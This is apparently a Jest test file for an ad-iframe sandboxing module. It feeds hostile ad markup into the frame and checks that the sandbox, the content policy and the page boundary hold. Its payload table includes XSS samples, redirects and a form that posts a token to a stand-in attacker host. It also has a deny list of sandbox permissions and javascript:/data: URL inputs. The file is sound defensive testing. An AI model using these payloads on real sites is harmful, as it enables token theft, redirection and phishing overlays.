/*
 * Feeds awkward ad markup to `createAdFrame` and checks both sides of the boundary: the frame's
 * attributes, styles and `srcdoc`, and the outer page, which may gain nothing but the frame
 * itself. The markup is not expected to be cleaned; it must arrive unchanged in the frame's body,
 * so the sandbox and the head placed before it do the containing. Link addresses are tested apart
 * from frames, as plain text in and an address or null out.
 */
import { AD_FRAME_SANDBOX, adDocument, adLinkAddress, createAdFrame } from './ad-frame';

// What an advertiser might try. Whatever it is, it stays text of the frame's own document: the app's
// page gains no element from it, and the frame keeps its sandbox, its policy and its box.
const HOSTILE: [string, string][] = [
  ['a script', '<script>parent.localStorage.clear()</script>'],
  ['an event handler', '<img src="x" onerror="top.location = \'https://evil.test\'">'],
  ['a javascript: link', '<a href="javascript:parent.document.body.remove()">Win</a>'],
  ['a form', '<form action="https://evil.test/steal" method="post"><input name="token"><button>Go</button></form>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">'],
  ['a policy of its own', '<meta http-equiv="Content-Security-Policy" content="script-src *"><base href="https://evil.test/">'],
  ['CSS that overlays the app', '<div style="position:fixed;inset:0;z-index:2147483647;background:red">Pay here</div>'],
  ['an escape from the document', '</body></html><script>alert(1)</script><html><body>'],
  ['a nested frame', '<iframe src="https://evil.test" allow="camera"></iframe>'],
];

/**
 * Sandbox tokens that would each give the ad back something the frame withholds. One of them in
 * the `sandbox` attribute fails every row of the table above.
 */
const FORBIDDEN_PERMISSIONS = ['allow-scripts', 'allow-same-origin', 'allow-forms', 'allow-top-navigation', 'allow-top-navigation-by-user-activation', 'allow-modals', 'allow-storage-access-by-user-activation', 'allow-pointer-lock'];

describe('createAdFrame', () => {
  // The frame is appended to the shared test page, and the test counts the body's children, so a
  // frame left over from the previous row would make that count 2.
  afterEach(() => document.body.replaceChildren());

  it.each(HOSTILE)('holds %s inside a sandboxed frame the size of the ad', (_case, markup) => {
    const frame = createAdFrame(document, markup, { width: 300, height: 250 });
    document.body.append(frame);

    // A missing attribute would become `['']`, which holds no forbidden token and would pass the
    // filter. The separate `hasAttribute` check covers that case, since a frame without the
    // attribute has no sandbox at all.
    const permissions = (frame.getAttribute('sandbox') ?? '').split(/\s+/);
    expect(frame.hasAttribute('sandbox')).toBe(true);
    expect(permissions.filter((permission) => FORBIDDEN_PERMISSIONS.includes(permission))).toEqual([]);
    // The pixel sides come from the box, while `maxWidth` lets the frame shrink inside a narrower
    // parent.
    expect([frame.style.width, frame.style.height, frame.style.maxWidth, frame.style.overflow]).toEqual(['300px', '250px', '100%', 'hidden']);
    // Our head comes first, so its policy and base are the ones in force; the markup follows in the body.
    expect(frame.srcdoc.indexOf("script-src 'none'")).toBeLessThan(frame.srcdoc.indexOf(markup));
    // The markup must sit in the body character for character. The row that closes body and html
    // early is therefore also expected to appear as written.
    expect(frame.srcdoc).toContain(`<body>${markup}</body>`);
    expect(document.body.children).toHaveLength(1);
    // `querySelector` does not look inside a frame's document, so a match here would be an element
    // that ended up in the app's own page, head included.
    expect(document.querySelector('script, form, img, a, meta, div, base')).toBeNull();
  });

  it('allows a link to open a window of its own and nothing else', () => {
    // Sorting makes the order of the tokens irrelevant, while the exact comparison still fails on
    // any added or dropped permission.
    expect(AD_FRAME_SANDBOX.split(' ').sort()).toEqual(['allow-popups', 'allow-popups-to-escape-sandbox']);
    // The base target sends links without a target of their own to a new window, which is what the
    // popup permissions are there for.
    expect(adDocument('x')).toContain('<base target="_blank">');
  });

  // A null width becomes `100%` and a null height becomes `DEFAULT_AD_SIDE`, so 320 × null gives
  // 320px by 300px.
  it.each([
    [{ width: null, height: 60 }, '100%', '60px'],
    [{ width: 320, height: null }, '320px', '300px'],
  ])('fills a missing side of %j', (box, width, height) => {
    const frame = createAdFrame(document, '<b>Ad</b>', box);
    expect([frame.style.width, frame.style.height]).toEqual([width, height]);
  });
});

describe('adLinkAddress', () => {
  it.each([
    ['https://shop.example/offer', 'https://shop.example/offer'],
    ['http://shop.example', 'http://shop.example/'],
    ['  shop.example/menu ', 'https://shop.example/menu'],
    ['javascript:alert(1)', null],
    [' JavaScript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['intent://scan#Intent;end', null],
    ['', null],
  ])('%j opens %j', (text, address) => {
    expect(adLinkAddress(text)).toBe(address);
  });
});
